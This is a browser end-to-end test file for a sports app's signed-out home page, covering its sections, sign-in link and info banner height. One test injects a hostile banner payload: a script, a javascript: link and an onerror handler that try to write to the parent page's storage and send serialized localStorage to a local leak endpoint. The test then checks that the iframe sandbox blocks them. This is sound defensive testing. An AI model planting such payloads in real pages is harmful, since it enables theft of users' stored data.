/*
 * Drives the signed-out home in a browser: its sections and sign-in link, the height of the info
 * banner, and a banner whose markup tries to reach the page around it. The scenarios run inside
 * withPage and first go through startSignedOut, which clears the two start-up prompts. Content is
 * waited for before elements are counted, because count() answers at once. The last scenario
 * replaces the sandbox's settings answer and has to lift that fault again, since it lives in the
 * sandbox and not in the page.
 */
import assert from 'node:assert/strict';
import { mkdirSync } from 'node:fs';
import path from 'node:path';
import { test } from 'node:test';

import type { Page } from 'playwright-core';

import { admin, appUrl, sandboxUrl, setupBrowser, withPage } from '../lib/browser';

setupBrowser();

/**
 * Resolved from the spec's own folder, so screenshots land in e2e/out whatever directory the run
 * starts from.
 */
const shots = path.resolve(__dirname, '..', 'out');
const QUESTION = "Acceptez-vous que l'application enregistre votre activité à des fin d'analyses ?";

/**
 * Follows the app's start in order: root, analytics question, sibling-app invitation. It returns
 * only once the invitation is hidden, so that it cannot take the clicks that follow.
 */
async function startSignedOut(page: Page): Promise<void> {
  await page.goto(appUrl());
  await page.locator('[data-testid="app-root"]').waitFor({ timeout: 30000 });
  await page.getByText(QUESTION).waitFor({ timeout: 10000 });
  await page.getByRole('button', { name: 'Accepter' }).click();
  const invitation = page.locator('[data-testid="new-app-modal"]');
  // Names match by substring and without regard to case unless exact is set, so a plain 'X' would
  // also find any button with an x in its name.
  await invitation.getByRole('button', { name: 'X', exact: true }).click();
  await invitation.waitFor({ state: 'hidden', timeout: 10000 });
}

test('the signed-out home invites to sign in and offers clubs, competitions, news and the footer', async () => {
  await withPage('home-signed-out', async ({ page, consoleErrors }) => {
    await startSignedOut(page);
    const home = page.locator('[data-testid="clubs-index"]');

    await home.getByText('Suivez les matchs de vos équipes favorites').waitFor({ timeout: 15000 });
    // The federation's message shows once its page has told its height.
    const banner = home.locator('[data-testid="home-info-banner"]');
    // The options are the third parameter, so the unused argument is passed as undefined. A banner
    // not yet in the page counts as height 0 and keeps the wait going.
    await page.waitForFunction(
      () => (document.querySelector('[data-testid="home-info-banner"]')?.getBoundingClientRect().height ?? 0) > 0,
      undefined,
      { timeout: 10000 },
    );
    const frame = page.frameLocator('[data-testid="home-info-banner"] iframe');
    await frame.getByText('Bienvenue sur l’appli Compétitions !').waitFor();
    // A missing box reads as 0 and would pass this cap, so the check leans on the wait above
    // having seen a height over 0.
    assert.ok(((await banner.boundingBox())?.height ?? 0) <= 120);
    assert.equal(await home.getByText('Mon rugby').count(), 0);
    assert.equal(await home.locator('[data-testid="home-favorites-row"]').count(), 0);

    await home.getByText('Clubs qui pourraient vous intéresser').waitFor({ timeout: 15000 });
    assert.ok((await home.locator('[data-testid^="suggested-club-"]').count()) > 0, 'some suggested clubs');

    await home.getByText('Compétitions les plus populaires').waitFor();
    await home.getByText('Nationales', { exact: true }).waitFor();
    await home.getByText('Régionales', { exact: true }).waitFor();
    assert.ok((await home.getByText('Voir la catégorie').count()) > 0, 'a national category card');
    assert.ok((await home.getByText('Voir la région').count()) > 0, 'a regional card');

    await home.getByText('Toutes les actualités').waitFor();
    await home.getByText('Conditions générales d’utilisation').waitFor();
    await home.getByText('Cookies', { exact: true }).waitFor();

    // The invitation leads to the identity provider's sign-in page in the home tab.
    await home.getByText('Se connecter', { exact: true }).click();
    await page.getByText('Connexion', { exact: true }).first().waitFor({ timeout: 10000 });
    assert.deepEqual(consoleErrors, []);
  });
});

test("the banner's box holds the whole message", async () => {
  await withPage('home-banner-height', async ({ page }) => {
    await startSignedOut(page);
    const banner = page.locator('[data-testid="clubs-index"] [data-testid="home-info-banner"]');
    const frame = page.frame({ url: 'about:srcdoc' });
    await page.frameLocator('[data-testid="home-info-banner"] iframe').getByText('Bienvenue sur l’appli Compétitions !').waitFor();
    assert.ok(frame, 'the banner frame');
    // The page's full height: the root's top margin, the body's margins and the text.
    const full = await frame.evaluate(() => Math.ceil(document.documentElement.getBoundingClientRect().bottom));
    // The box must equal the message's height, capped at 120: a message 87.2 high is rounded up to
    // 88 and needs a box of 88, one of 150 needs a box of 120.
    await page.waitForFunction(
      (expected) =>
        Math.round(document.querySelector('[data-testid="home-info-banner"]')?.getBoundingClientRect().height ?? 0) ===
        expected,
      Math.min(full, 120),
      { timeout: 10000 },
    );
    // The bottom is measured from the top of the frame's viewport. An empty body gives 0, which
    // the assertion below refuses.
    const lastLine = await frame.evaluate(() => {
      const text = document.body.lastElementChild?.getBoundingClientRect();
      return text ? text.bottom : 0;
    });
    assert.ok(lastLine > 0 && lastLine <= ((await banner.boundingBox())?.height ?? 0), `text ends at ${lastLine}`);
    mkdirSync(shots, { recursive: true });
    await page.screenshot({ path: path.join(shots, 'home-banner.png'), clip: { x: 0, y: 0, width: 390, height: 300 } });
  });
});

test('a hostile banner reaches nothing of the page: its script never runs, a javascript: link does nothing, a web link opens outside', async () => {
  const settings = (await (await fetch(`${sandboxUrl()}/zelSettings`)).json()) as Record<string, unknown>;
  const leak = `${sandboxUrl()}/leak`;
  // Each piece tries another way out, and the storage writes share one key, so a single read
  // covers them and the value tells which one got through. The script's two tries are separate so
  // that a refused write does not stop the image request. The empty #end comes last, as a mark
  // that the rest was parsed.
  const hostile =
    `<p>Message <a id="run" href="javascript:parent.localStorage.setItem('stolen','link');location='${leak}?l='+1">voir</a> ` +
    '<a id="web" href="https://club.example/infos">infos</a></p>' +
    `<script>try{parent.localStorage.setItem('stolen','script')}catch(e){}` +
    `try{new Image().src='${leak}?s='+encodeURIComponent(JSON.stringify(parent.localStorage))}catch(e){}` +
    `parent.postMessage(JSON.stringify({type:'zel-banner-height',height:2}),'*');</script>` +
    `<img src="data:," onerror="parent.localStorage.setItem('stolen','img')"><i id="end"></i>`;
  // Only competition_banner differs from the real settings. The fault is set before the page
  // opens, so that the app's own read gets it.
  await admin('faults', { path: '/zelSettings', status: 200, body: JSON.stringify({ ...settings, competition_banner: hostile }) });
  try {
    await withPage('home-banner-hostile', async ({ page, context }) => {
      const leaks: string[] = [];
      // Listening on the context also catches requests from the banner's frame and from a newly
      // opened tab.
      context.on('request', (request) => {
        if (request.url().startsWith(leak)) leaks.push(request.url());
      });
      // The route is set on the context because one set on the page would not cover the tab that
      // the link opens.
      await context.route('https://club.example/**', (route) => route.fulfill({ status: 200, body: 'infos' }));
      await startSignedOut(page);
      const iframe = page.locator('[data-testid="home-info-banner"] iframe');
      const frame = page.frameLocator('[data-testid="home-info-banner"] iframe');
      // Parsed past the script (a script holds the parser until it has run).
      await frame.locator('#end').waitFor({ state: 'attached', timeout: 15000 });
      assert.equal(await page.evaluate(() => localStorage.getItem('stolen')), null);
      // Without allow-same-origin the frame has an opaque origin, so parent.localStorage throws
      // inside it. The equality fails as soon as another permission is added.
      assert.equal(await iframe.getAttribute('sandbox'), 'allow-scripts');
      // The banner took its height from our own script, not from the page's fake message.
      await page.waitForFunction(
        () => (document.querySelector('[data-testid="home-info-banner"]')?.getBoundingClientRect().height ?? 0) > 20,
        undefined,
        { timeout: 10000 },
      );

      await frame.locator('#run').click();
      // waitForEvent only sees events from the moment it is called, so it starts before the click.
      const opened = context.waitForEvent('page');
      await frame.locator('#web').click();
      const outside = await opened;
      await outside.waitForURL('https://club.example/infos');
      assert.equal(page.url().startsWith(appUrl()), true, 'the app stays where it was');

      assert.equal(await page.evaluate(() => localStorage.getItem('stolen')), null);
      assert.deepEqual(leaks, []);
      assert.equal(await page.locator('[data-testid="home-info-banner"]').count(), 1);
    });
  } finally {
    // Runs after a failed assertion too; otherwise later scenarios would still be given this
    // banner.
    await fetch(`${sandboxUrl()}/__admin/faults`, { method: 'DELETE' });
  }
});
